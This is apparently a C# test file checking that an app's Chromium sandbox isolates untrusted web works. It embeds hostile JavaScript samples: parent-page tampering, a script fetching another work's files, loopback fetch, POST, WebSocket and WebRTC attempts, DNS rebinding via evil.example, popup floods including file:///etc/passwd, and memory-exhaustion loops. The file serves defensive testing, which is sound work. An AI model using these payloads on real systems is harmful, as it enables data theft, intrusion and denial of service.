/*
 * Runs one scripted work per case in a fresh IsolationWorld and judges the outcome from the host's
 * side. A script makes its attempt and then calls R, and the test waits for that report before it
 * looks at the page, the log, the opened links or the view's state. Names such as LOG, LP and R
 * are not declared in the scripts; they have to be there before a script runs. Whatever the case,
 * the method ends by requiring that the logger server on this machine received nothing.
 */
using HenLens.Testing;
using HenLens.Engine;
using HenLens.Engine.Web;

namespace HenLens.Tests.Detail;

/// <summary>
/// Hostile works against the real Chromium: each tries one thing an interactive work must not manage, and the
/// app's page, the other cached work, the services on this machine and the desktop must come out unharmed.
/// </summary>
[Collection(Serial.Chromium)]
public sealed class WorkIsolationTests
{
    /// <summary>
    /// These strings are the keys of the switch below, so a new case needs an entry here and a
    /// branch there; an entry without a branch ends in the ArgumentException.
    /// </summary>
    [ChromiumTheory]
    [InlineData("parent access")]
    [InlineData("other work's files")]
    [InlineData("other work's files from an SVG")]
    [InlineData("loopback fetch, WebSocket, img, frame")]
    [InlineData("WebSocket to another loopback port")]
    [InlineData("public name resolving to loopback")]
    [InlineData("WebRTC to a loopback port")]
    [InlineData("popup without click")]
    [InlineData("popup flood after a click")]
    [InlineData("dialogs")]
    [InlineData("memory: script heap")]
    [InlineData("memory: array buffers")]
    [InlineData("memory: GPU textures")]
    public void A_hostile_work_reaches_nothing(string attempt)
    {
        using var w = new IsolationWorld();
        switch (attempt)
        {
            case "parent access":
                // An attempt adds its name to got only if it did not throw, so the bare "parent:"
                // means that both failed; a success would read "parent:document" or "parent:eval".
                w.ShowHtml("let got=[];"
                    + "try{parent.document.body.innerHTML='pwned';got.push('document')}catch(e){}"
                    + "try{parent.eval('document.title=\"pwned\"');got.push('eval')}catch(e){}"
                    + "try{top.location.href=LOG+'/top'}catch(e){}"
                    + "R('parent:'+got.join(','));");
                Assert.Equal("parent:", w.Report("parent:"));
                // A navigation of the top page would take a moment to show, so time passes before
                // the page is examined.
                w.Wait(1);
                // One string covers three kinds of damage: a changed title, a replaced body (the
                // iframe would be gone) and a page that has navigated elsewhere.
                Assert.Equal($"Objkt 7|1|{WebviewPageUrl(w)}", w.Eval("document.title+'|'+document.querySelectorAll('iframe').length+'|'+location.href"));
                break;

            case "other work's files":
                // StealScript tries six addresses and answers in their order. A rejected fetch, an
                // error status and an empty body count as "no"; a body with text in it gives
                // "READ", so a single leak shows its position in the report.
                w.ShowHtml(StealScript);
                Assert.Equal("files:no,no,no,no,no,no", w.Report("files:"));
                break;

            case "other work's files from an SVG":
                // The same script runs inside an SVG document, which must get the same six
                // refusals as an HTML page.
                w.ShowSvg(StealScript);
                Assert.Equal("files:no,no,no,no,no,no", w.Report("files:"));
                break;

            case "loopback fetch, WebSocket, img, frame":
                // With no-cors the page could not read an answer anyway; what counts is whether a
                // request arrives. Navigating away comes last, 300 ms after the report, because it
                // would replace the document and end the script.
                w.ShowHtml("fetch(LOG+'/fetch',{mode:'no-cors'}).catch(()=>{});"
                    + "fetch(LOG+'/post',{method:'POST',mode:'no-cors',body:'secret'}).catch(()=>{});"
                    + "fetch(LOGS+'/https',{mode:'no-cors'}).catch(()=>{});"
                    + "fetch('http://foo.localhost:'+LP+'/named',{mode:'no-cors'}).catch(()=>{});"
                    + "new Image().src=LOG+'/img';"
                    + "try{new WebSocket('ws://127.0.0.1:'+LP+'/ws')}catch(e){}"
                    + "try{navigator.sendBeacon(LOG+'/beacon','x')}catch(e){}"
                    + "const f=document.createElement('iframe');f.src=LOG+'/frame';document.body.appendChild(f);"
                    + "setTimeout(()=>{R('loopback:tried');setTimeout(()=>{location.href=LOG+'/away'},300)},1000);");
                Assert.NotNull(w.Report("loopback:"));
                // This wait has to outlast the delayed navigation, or its request could arrive
                // after the check.
                w.Wait(2);
                Assert.True(w.Logger.Received.Count == 0, "reached the logger: " + string.Join(" / ", w.Logger.Received));
                break;

            case "WebSocket to another loopback port":
                // The addresses spell loopback as an IPv4 number, as localhost and names below it,
                // and as an IPv4-mapped IPv6 address. The try is inside the loop, so one
                // constructor that throws does not stop the rest.
                w.ShowHtml("for(const u of ['wss://127.0.0.1:'+LP+'/a','ws://127.0.0.1:'+LP+'/b','wss://localhost:'+LP+'/c','wss://foo.localhost:'+LP+'/d',"
                    + "'ws://app.localhost:'+LP+'/e','wss://[::ffff:127.0.0.1]:'+LP+'/f'])try{new WebSocket(u)}catch(e){}"
                    + "setTimeout(()=>R('sockets:tried'),1000);");
                Assert.NotNull(w.Report("sockets:"));
                w.Wait(2);
                // An empty logger would also result if no socket had been attempted; the warning
                // proves that a connection was asked for and turned down.
                Assert.True(Log.Contains($"refused a connection to 127.0.0.1:{w.Logger.Port}", LogLevel.Warning), "the proxy said no");
                break;

            case "public name resolving to loopback":
                // public.example is where a public API would be: it stays reachable while evil.example is not.
                w.ShowHtml("fetch('https://evil.example:'+LP+'/fetch',{mode:'no-cors'}).catch(()=>{});"
                    + "new Image().src='https://evil.example:'+LP+'/img';"
                    + "try{new WebSocket('wss://evil.example:'+LP+'/ws')}catch(e){}"
                    + "try{new WebSocket('wss://public.example:'+PP+'/ws')}catch(e){}"
                    + "setTimeout(()=>R('names:tried'),1000);");
                Assert.NotNull(w.Report("names:"));
                // The counterpart to the refusals: a proxy that blocked everything would pass the
                // other checks but fail here.
                Assert.True(w.RunUntil(() => w.PublicServer.Received.Count > 0, 5), "the public server was reached");
                Assert.Equal("tls", w.PublicServer.Received[0]);
                w.Wait(1);
                // The message carries the resolved address, so the refusal rests on where
                // evil.example leads and not on its name.
                Assert.True(Log.Contains($"refused a connection to evil.example:{w.Logger.Port}: 127.0.0.1 is on this machine", LogLevel.Warning), "the proxy said no");
                break;

            case "WebRTC to a loopback port":
                // TURN over TCP and STUN are the peer connection's own sockets, not requests any guard is asked about.
                w.ShowHtml("const pc=new RTCPeerConnection({iceServers:[{urls:['turn:127.0.0.1:'+LP+'?transport=tcp','turn:evil.example:'+LP+'?transport=tcp',"
                    + "'stun:127.0.0.1:'+LP],username:'u',credential:'p'}]});pc.createDataChannel('x');"
                    + "pc.createOffer().then(o=>pc.setLocalDescription(o));setTimeout(()=>R('rtc:tried'),1500);");
                // Setting the local description starts the gathering of candidates, which is when
                // the TURN and STUN servers are contacted. This branch only gives that time to
                // happen; the logger check after the switch is its assertion.
                Assert.NotNull(w.Report("rtc:"));
                w.Wait(2);
                break;

            case "popup without click":
                w.ShowHtml("for(let i=0;i<40;i++)window.open('https://example.com/'+i);R('opened')");
                Assert.NotNull(w.Report("opened"));
                w.Wait(1.5);
                // The 40 calls come from plain script with no user input before them, so not even
                // the first may open a link.
                Assert.Empty(w.Links.Opened);
                break;

            case "popup flood after a click":
                // The listener is in place before 'ready' is reported, so the click below cannot
                // come too early. Three addresses with other schemes go first, to show that they
                // neither open nor use up the click's one link.
                w.ShowHtml("document.addEventListener('mousedown',()=>{"
                    + "window.open('javascript:alert(1)');window.open('file:///etc/passwd');window.open('henlens-custom://x');"
                    + "for(let i=0;i<40;i++)window.open('https://example.com/flood/'+i);R('flooded')});R('ready')");
                Assert.NotNull(w.Report("ready"));
                w.Backend.Click(new System.Numerics.Vector2(270, 270));
                Assert.NotNull(w.Report("flooded"));
                w.Wait(1.5);
                // Of the 43 windows asked for, only the first https address opens.
                Assert.True(w.Links.Opened.SequenceEqual(["https://example.com/flood/0"]),
                    $"opened [{string.Join(", ", w.Links.Opened)}]; log: {string.Join(" / ", Log.Lines.Select(l => l.text).Where(t => t.Contains("link")).Take(5))}");
                break;

            case "dialogs":
                w.ShowHtml("window.onbeforeunload=e=>{e.preventDefault();e.returnValue='stay'};"
                    + "alert('hello');const c=confirm('sure?');const p=prompt('name?','x');R('dialogs:'+c+','+p)");
                // These dialogs block the script until they are answered, so the report arriving
                // at all shows that none hangs. False and null are the answers of a dismissed
                // confirm and prompt.
                Assert.Equal("dialogs:false,null", w.Report("dialogs:"));
                break;

            // The three differ in what grow allocates: 8 MiB of doubles, 8 MiB of bytes or a 16
            // MiB texture. Ten are added per step up to 320, 320 or 160 pieces, about 2.5 GiB each
            // way. Filling the buffers makes the memory really used, and keep holds on to it so
            // that it cannot be collected. The grow function may mention keep before its
            // declaration because it is first called after it.
            case "memory: script heap":
            case "memory: array buffers":
            case "memory: GPU textures":
                // Bounded, so a build without the cap costs the machine no more than this (2.5 GB of textures).
                w.ShowHtml(attempt switch
                    {
                        "memory: script heap" => "const grow=()=>keep.push(new Array(1<<20).fill(keep.length+0.5));",
                        "memory: array buffers" => "const grow=()=>{const a=new Uint8Array(8<<20);a.fill(1);keep.push(a)};",
                        _ => "const c=document.createElement('canvas');document.body.appendChild(c);const gl=c.getContext('webgl');"
                             + "const px=new Uint8Array(2048*2048*4).fill(7);const grow=()=>{const t=gl.createTexture();gl.bindTexture(gl.TEXTURE_2D,t);"
                             + "gl.texImage2D(gl.TEXTURE_2D,0,gl.RGBA,2048,2048,0,gl.RGBA,gl.UNSIGNED_BYTE,px);gl.finish();keep.push(t)};",
                    }
                    + "const keep=[];R('growing');(function step(){for(let i=0;i<10;i++)grow();if(keep.length<"
                    + (attempt.EndsWith("textures") ? "160" : "320") + ")setTimeout(step,5)})()");
                // Reported before the first allocation, so it gets out even if the work is stopped
                // soon after.
                Assert.NotNull(w.Report("growing"));
                Assert.True(w.RunUntil(() => w.View.state == WebViewState.OutOfMemory, 30), $"stopped for its memory (state {w.View.state})");
                // The recorder holds what was drawn, so the notice needs frames after the state
                // changes.
                w.Player.Run(2);
                Assert.Contains("This work used too much memory and was stopped. Tap to reload", w.Backend.Recorder.Texts);
                Assert.True(Log.Contains("memory", LogLevel.Error));
                w.Backend.Click(new System.Numerics.Vector2(270, 270));
                Assert.True(w.RunUntil(() => w.View.state != WebViewState.OutOfMemory, 5), "a tap reloads it");
                // RunUntil needs the Ready state only once, so the outcome does not depend on how
                // the reloaded work fares later.
                Assert.True(w.RunUntil(() => w.View.state == WebViewState.Ready, 20), $"and it shows again (state {w.View.state})");
                break;

            default:
                throw new ArgumentException(attempt);
        }
        // Checked after the switch for all cases, including those whose scripts do not aim at the
        // logger.
        Assert.True(w.Logger.Received.Count == 0, "reached the logger: " + string.Join(" / ", w.Logger.Received));
    }

    static string WebviewPageUrl(IsolationWorld w) => HenLens.Detail.WebviewPage.Url(w.Port);

    // Another work's metadata and page by every road: its path on our own origin, the app's origin, its origin,
    // plain 127.0.0.1; a "no" is a refusal or an answer the work could not read.
    const string StealScript =
        "const tries=['/objkt/152/metadata.json','/webview.html','/objkt/152/artifact/index.html',APP+'/webview.html',"
        + "OTHER+'/objkt/152/artifact/index.html','http://127.0.0.1:'+PORT+'/objkt/152/metadata.json'];"
        + "Promise.all(tries.map(u=>fetch(u).then(r=>r.ok?r.text():'no',()=>'no').then(t=>t==='no'||t===''?'no':'READ',()=>'no')))"
        + ".then(a=>R('files:'+a.join(',')))";
}
